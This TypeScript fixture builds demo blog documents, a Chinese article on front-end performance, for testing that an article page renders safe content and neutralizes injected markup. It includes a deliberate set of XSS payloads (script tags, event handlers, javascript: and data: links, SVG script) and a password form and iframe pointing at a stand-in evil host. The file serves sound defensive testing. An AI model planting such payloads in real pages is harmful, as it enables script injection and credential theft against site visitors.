/**
 * The article pages' demo documents. `{origin}` stands for the server's own address, so the
 * body's picture loads from it. The detail body also carries hostile markup on purpose: the
 * page must show the headings, code and picture and run nothing of the rest.
 */
export const DOCUMENT_NAMES = ['blog_list.json', 'classify.json', 'blog_detail.json'] as const
export type DocumentName = (typeof DOCUMENT_NAMES)[number]

export const PICTURE_NAME = 'valley.svg'

/** A landscape drawn for the project (no outside asset). */
export const PICTURE_SVG = `<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 800 420"><defs><linearGradient id="s" x1="0" y1="0" x2="0" y2="1"><stop offset="0" stop-color="#1d2b64"/><stop offset=".65" stop-color="#5d87ff"/><stop offset="1" stop-color="#f8cdda"/></linearGradient></defs><rect width="800" height="420" fill="url(#s)"/><circle cx="560" cy="150" r="44" fill="#ffd27f"/><path d="M0 420V300l120-90 110 70 150-130 170 120 120-60 130 90v120z" fill="#3b4a8a"/><path d="M0 420v-60l160-50 140 40 180-70 150 60 170-30v110z" fill="#202a55"/></svg>`

const CODE_SAMPLE = [
  'function debounce(run, wait) {',
  '  let timer',
  '  return (...args) => {',
  '    clearTimeout(timer)',
  '    timer = setTimeout(() => run(...args), wait)',
  '  }',
  '}   '
].join('\n')

const escape = (text: string) =>
  text.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;')

/** The body shared by the detail and the edit form: structure, code, a picture, and attacks. */
export function articleBody(origin: string): string {
  return [
    '<h1>概述</h1>',
    '<p>页面越来越重，首屏时间成了用户体验的关键。本文整理了几种常用的优化手段。</p>',
    '<h2>一、减少不必要的计算</h2>',
    '<p>输入框的联想查询不必每敲一个字就发一次请求，用防抖把频繁的调用合并：</p>',
    `<pre><code class="language-javascript">${escape(CODE_SAMPLE)}</code></pre>`,
    '<h3>1. 图片懒加载</h3>',
    `<p><img src="${origin}/pictures/${PICTURE_NAME}" alt="山谷黄昏"></p>`,
    '<ul><li>只在进入视口时加载</li><li>给出占位尺寸，避免布局抖动</li></ul>',
    '<h2>二、参考资料</h2>',
    '<p><a href="https://developer.mozilla.org/" target="_blank">MDN 文档</a> · ',
    '<a href="mailto:author@torvane.example">联系作者</a></p>',
    // Each line below must come out harmless.
    '<script>window.__articleHacked = "script"</script>',
    '<p class="hostile-handler" onclick="window.__articleHacked=\'click\'">点击这里</p>',
    '<img src="x" onerror="window.__articleHacked=\'onerror\'">',
    '<p><a class="hostile-link" href="javascript:window.__articleHacked=\'link\'">查看原文</a></p>',
    '<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">数据链接</a></p>',
    '<iframe src="https://evil.torvane.example/" title="frame"></iframe>',
    '<style>body { display: none }</style>',
    '<p style="position:fixed;inset:0;z-index:9999;background:url(https://evil.torvane.example/a.png);color:#5d87ff">样式段落</p>',
    '<svg><script>window.__articleHacked = "svg"</script></svg>',
    '<form action="https://evil.torvane.example/"><input type="password" name="p"></form>',
    '<p>全文完。</p>'
  ].join('')
}

export function documentOf(name: DocumentName, origin: string): unknown {
  switch (name) {
    case 'blog_detail.json':
      return { code: 200, data: { title: '前端性能优化实践', html_content: articleBody(origin) } }
    case 'blog_list.json':
      return {
        code: 200,
        data: { title: '前端性能优化实践', blog_class: '42', html_content: articleBody(origin) }
      }
    case 'classify.json':
      return {
        code: 200,
        data: [
          { id: 42, name: '前端开发' },
          { id: 43, name: '后端开发' },
          { id: 44, name: '产品设计' },
          { id: 45, name: '运维部署' },
          { id: 46, name: '随笔' }
        ]
      }
  }
}
